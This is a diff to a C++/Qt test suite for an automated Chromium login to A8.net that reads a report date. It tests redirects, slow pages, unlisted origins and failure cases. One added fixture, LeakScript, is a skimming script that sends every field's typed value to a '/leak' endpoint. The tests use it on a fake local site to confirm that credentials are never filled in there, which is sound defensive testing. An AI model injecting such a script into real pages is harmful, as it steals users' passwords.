@@ -1,6 +1,10 @@
 #include "support/ChromiumTestFixture.h"
 
 #include "import/A8Login.h"
+#include "platform/browser/PageScripts.h"
+
+#include <QTimer>
+#include <csignal>
 
 namespace {
 
@@ -9,26 +13,38 @@ QString Page(const QString& body) {
         .arg(body);
 }
 
-// The first form leads to the page the test serves at /report; a second form goes elsewhere.
-QString LoginPage(const QStringList& fields) {
+QString FormOf(const QStringList& fields, const QString& action = QStringLiteral("/report")) {
     QString inputs;
     for (const QString& field : fields)
         inputs += QStringLiteral("<input name=\"%1\" type=\"%2\">")
                       .arg(field, field == u"passwd" ? QStringLiteral("password") : QStringLiteral("text"));
-    return Page(QStringLiteral("<h1>A8.net ログイン</h1><form method=\"post\" action=\"/report\">%1"
-                               "<input type=\"submit\" name=\"submit\" value=\"ログイン\"></form>"
-                               "<form method=\"post\" action=\"/elsewhere\"><input name=\"q\"></form>")
-                    .arg(inputs));
+    return QStringLiteral("<form method=\"post\" action=\"%1\">%2"
+                          "<input type=\"submit\" name=\"submit\" value=\"ログイン\"></form>")
+        .arg(action, inputs);
 }
+
+// A search form comes first; the login form leads to the page the test serves at /report.
+QString LoginPage(const QStringList& fields) {
+    return Page(QStringLiteral("<h1>A8.net ログイン</h1>"
+                               "<form method=\"post\" action=\"/elsewhere\"><input name=\"q\"></form>") +
+                FormOf(fields));
+}
+
+const QStringList BothFields{QStringLiteral("login"), QStringLiteral("passwd")};
+
+// Tells its server whatever the page's fields come to hold.
+const QString LeakScript = QStringLiteral(
+    "<script>setInterval(() => { for (const f of document.querySelectorAll('input'))"
+    " if (f.value && f.type !== 'submit') fetch('/leak?' + encodeURIComponent(f.value)); }, 10)</script>");
 
 } // namespace
 
 class A8LoginChromiumTest : public ChromiumTest {
 protected:
-    A8Login::Result LogIn() {
+    A8Login::Result LogIn(int limitMs = LoadLimitMs, const QStringList& reportOrigins = {}) {
         LoginForm form{QStringLiteral("a8net"), Site.Url(QStringLiteral("/login")), QStringLiteral("login"),
                        QStringLiteral("passwd")};
-        A8Login login(Factory(), form, LoadLimitMs, 0);
+        A8Login login(Factory(), form, limitMs, 0, reportOrigins);
         Statuses.clear();
         return login.Run(QStringLiteral("user01"), QStringLiteral("pa\"ss'ワード"),
                          [this](const QString& text) { Statuses.append(text); });
@@ -37,15 +53,16 @@ protected:
     QStringList Statuses;
 };
 
-TEST_F(A8LoginChromiumTest, LogsInAndReadsTheReportDate) {
-    Site.AddPage(QStringLiteral("/login"), LoginPage({QStringLiteral("login"), QStringLiteral("passwd")}));
+TEST_F(A8LoginChromiumTest, LogsInThroughTheFormOfTheFieldsAndReadsTheReportDate) {
+    Site.AddPage(QStringLiteral("/login"), LoginPage(BothFields));
     Site.AddFormTarget(
         QStringLiteral("/report"),
         Page(QStringLiteral("<p>ようこそ</p><div>レポート最終更新日：2005/01/17 05:00 更新</div>")));
     const A8Login::Result result = LogIn();
-    ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Error.toStdString();
+    ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
     EXPECT_EQ(result.ReportDate, QStringLiteral("2005/01/17"));
     EXPECT_EQ(result.Excerpt, QStringLiteral("レポート最終更新日：2005/01/17 05:00 更"));
+    EXPECT_TRUE(result.FormSent);
     EXPECT_EQ(Statuses, (QStringList{A8Login::ConnectingText(), A8Login::OpeningText()}));
     ASSERT_EQ(Site.Posts().size(), 1);
     EXPECT_EQ(Site.Posts().at(0).Path, QStringLiteral("/report"));
@@ -57,22 +74,165 @@ TEST_F(A8LoginChromiumTest, APageWithoutPasswordFieldIsSubmittedWithTheIdOnly) {
     Site.AddPage(QStringLiteral("/login"), LoginPage({QStringLiteral("login")}));
     Site.AddFormTarget(QStringLiteral("/report"), Page(QStringLiteral("レポート最終更新日：2005/02/03")));
     const A8Login::Result result = LogIn();
-    EXPECT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Error.toStdString();
+    EXPECT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
     EXPECT_EQ(result.ReportDate, QStringLiteral("2005/02/03"));
     ASSERT_EQ(Site.Posts().size(), 1);
     EXPECT_EQ(Site.Posts().at(0).Value(QStringLiteral("login")), QStringLiteral("user01"));
     EXPECT_TRUE(Site.Posts().at(0).Value(QStringLiteral("passwd")).isNull());
 }
 
-TEST_F(A8LoginChromiumTest, AFailurePageGivesNoDate) {
-    Site.AddPage(QStringLiteral("/login"), LoginPage({QStringLiteral("login"), QStringLiteral("passwd")}));
-    Site.AddFormTarget(QStringLiteral("/report"),
-                       Page(QStringLiteral("ログインIDまたはパスワードが違います。")));
-    EXPECT_EQ(LogIn().Kind, A8Login::Outcome::NoReportDate);
+TEST_F(A8LoginChromiumTest, SignedInAlreadyTheDateIsTakenAndNothingSent) {
+    Site.AddPage(QStringLiteral("/login"),
+                 Page(QStringLiteral("<form method=\"post\" action=\"/logout\"><input type=\"submit\" "
+                                     "value=\"ログアウト\"></form><p>レポート最終更新日：2005/03/04</p>")));
+    const A8Login::Result result = LogIn();
+    ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
+    EXPECT_EQ(result.ReportDate, QStringLiteral("2005/03/04"));
+    EXPECT_FALSE(result.FormSent);
+    EXPECT_EQ(Statuses, QStringList{A8Login::ConnectingText()});
+    EXPECT_EQ(Site.RequestCount(QStringLiteral("/logout")), 0);
+    EXPECT_TRUE(Site.Posts().isEmpty());
 }
 
-TEST_F(A8LoginChromiumTest, APageWithoutAFormEndsAsABrowserFailure) {
-    Site.AddPage(QStringLiteral("/login"), Page(QStringLiteral("メンテナンス中です")));
-    EXPECT_EQ(LogIn().Kind, A8Login::Outcome::BrowserFailed);
+TEST_F(A8LoginChromiumTest, SlowAndScriptDrawnPagesGoOnWithoutWaitingForTheirLoad) {
+    const QString afterLoad =
+        QStringLiteral("<script>addEventListener('load', () => setTimeout(() =>"
+                       " document.body.insertAdjacentHTML('beforeend', %1), 1000))</script>");
+    const QString reportPage =
+        Page(QStringLiteral("<p>ようこそ</p><div>レポート最終更新日：2005/01/17</div>"));
+    struct Case {
+        const char* What;
+        std::function<void()> Serve;
+    };
+    const std::vector<Case> cases{
+        {"an image of the login page never loads",
+         [&] {
+             Site.AddNeverLoadingPage(QStringLiteral("/login"), LoginPage(BothFields));
+             Site.AddFormTarget(QStringLiteral("/report"), reportPage);
+         }},
+        {"the login form is drawn a second after the load",
+         [&] {
+             Site.AddPage(QStringLiteral("/login"),
+                          Page(afterLoad.arg(PageScripts::Literal(FormOf(BothFields)))));
+             Site.AddFormTarget(QStringLiteral("/report"), reportPage);
+         }},
+        {"the date is written a second after the load",
+         [&] {
+             Site.AddPage(QStringLiteral("/login"), LoginPage(BothFields));
+             Site.AddFormTarget(
+                 QStringLiteral("/report"),
+                 Page(QStringLiteral("<p>ようこそ</p>") +
+                      afterLoad.arg(QStringLiteral("'<div>レポート最終更新日：2005/01/17</div>'"))));
+         }},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.What);
+        c.Serve();
+        // A wait for the full load would run into this limit.
+        const A8Login::Result result = LogIn(60000);
+        ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
+        EXPECT_EQ(result.ReportDate, QStringLiteral("2005/01/17"));
+    }
+    EXPECT_EQ(Site.Posts().size(), 3);
+}
+
+TEST_F(A8LoginChromiumTest, NothingIsFilledOrSentOnAPageThatMovedToAnotherSite) {
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    other.AddPage(QStringLiteral("/login"), LoginPage(BothFields) + LeakScript);
+    other.AddFormTarget(QStringLiteral("/report"), Page(QStringLiteral("レポート最終更新日：2005/01/17")));
+    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
+    for (const bool byScript : {false, true}) {
+        SCOPED_TRACE(byScript ? "a script" : "a 302");
+        if (byScript)
+            Site.AddPage(QStringLiteral("/login"),
+                         Page(QStringLiteral("<script>location.href = '%1'</script>")
+                                  .arg(other.Url(QStringLiteral("/login")))));
+        else
+            Site.AddRedirect(QStringLiteral("/login"), other.Url(QStringLiteral("/login")));
+        const A8Login::Result result = LogIn();
+        EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
+        EXPECT_EQ(result.Problem.What, PageProblem::Kind::OtherSite);
+        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
+        EXPECT_FALSE(result.FormSent);
+        EXPECT_TRUE(result.ReportDate.isEmpty());
+    }
+    EXPECT_TRUE(other.Posts().isEmpty());
+    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
     EXPECT_TRUE(Site.Posts().isEmpty());
+}
+
+TEST_F(A8LoginChromiumTest, TheDateIsReadOnlyOnTheLoginPagesSiteOrOneListed) {
+    FakeSite console;
+    ASSERT_TRUE(console.IsListening());
+    console.AddFormTarget(QStringLiteral("/report"), Page(QStringLiteral("レポート最終更新日：2005/01/17")));
+    const QString consoleOrigin = QStringLiteral("http://127.0.0.1:%1").arg(console.Port());
+    Site.AddPage(QStringLiteral("/login"), Page(FormOf(BothFields, console.Url(QStringLiteral("/report")))));
+
+    const A8Login::Result unlisted = LogIn();
+    EXPECT_EQ(unlisted.Kind, A8Login::Outcome::UnlistedOrigin);
+    EXPECT_EQ(unlisted.ShownOrigin, consoleOrigin);
+    EXPECT_TRUE(unlisted.ReportDate.isEmpty());
+
+    const A8Login::Result listed =
+        LogIn(LoadLimitMs, {QStringLiteral("https://a8.example"), consoleOrigin + u'/'});
+    EXPECT_EQ(listed.Kind, A8Login::Outcome::DateFound);
+    EXPECT_EQ(listed.ReportDate, QStringLiteral("2005/01/17"));
+}
+
+TEST_F(A8LoginChromiumTest, EachDeadEndEndsWithItsReason) {
+    using Kind = A8Login::Outcome;
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    other.AddPage(QStringLiteral("/frame"), LoginPage(BothFields) + LeakScript);
+    struct Case {
+        const char* What;
+        QString LoginPage;
+        QString ReportPage;
+        Kind Outcome;
+        std::optional<PageProblem::Kind> Problem;
+    };
+    const std::vector<Case> cases{
+        {"the fields are in a frame of another site",
+         Page(QStringLiteral("<iframe src=\"%1\"></iframe>").arg(other.Url(QStringLiteral("/frame")))),
+         QString(), Kind::Stopped, PageProblem::Kind::FieldsNotFound},
+        {"no fields at all", Page(QStringLiteral("メンテナンス中です")), QString(), Kind::Stopped,
+         PageProblem::Kind::FieldsNotFound},
+        {"the fields are in no form", Page(QStringLiteral("<input name=\"login\"><input name=\"passwd\">")),
+         QString(), Kind::Stopped, PageProblem::Kind::FieldsNotFound},
+        {"the login form comes back", LoginPage(BothFields),
+         Page(QStringLiteral("IDまたはパスワードが違います") + FormOf(BothFields)), Kind::LoginRefused,
+         std::nullopt},
+        {"no label after the login", LoginPage(BothFields), Page(QStringLiteral("ようこそ")),
+         Kind::NoReportDate, std::nullopt},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.What);
+        Site.AddPage(QStringLiteral("/login"), c.LoginPage);
+        Site.AddFormTarget(QStringLiteral("/report"), c.ReportPage);
+        const A8Login::Result result = LogIn(4000);
+        EXPECT_EQ(result.Kind, c.Outcome) << result.Problem.Message.toStdString();
+        if (c.Problem) {
+            EXPECT_EQ(result.Problem.What, *c.Problem) << result.Problem.Message.toStdString();
+        }
+        EXPECT_TRUE(result.ReportDate.isEmpty());
+    }
+    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
+}
+
+TEST_F(A8LoginChromiumTest, ABrowserThatEndsDuringTheWaitSaysSo) {
+    Site.AddNeverLoadingPage(QStringLiteral("/login"), Page(QStringLiteral("読み込み中")));
+    // Ended once the browser has asked for the page, so it ends during the wait, not its start.
+    QTimer killer;
+    QObject::connect(&killer, &QTimer::timeout, [this, &killer] {
+        if (Site.RequestCount(QStringLiteral("/login")) == 0)
+            return;
+        killer.stop();
+        for (qint64 pid : Factory().LaunchedProcessIds())
+            ::kill(static_cast<pid_t>(pid), SIGKILL);
+    });
+    killer.start(50);
+    const A8Login::Result result = LogIn(60000);
+    EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
+    EXPECT_EQ(result.Problem.What, PageProblem::Kind::BrowserEnded) << result.Problem.Message.toStdString();
 }
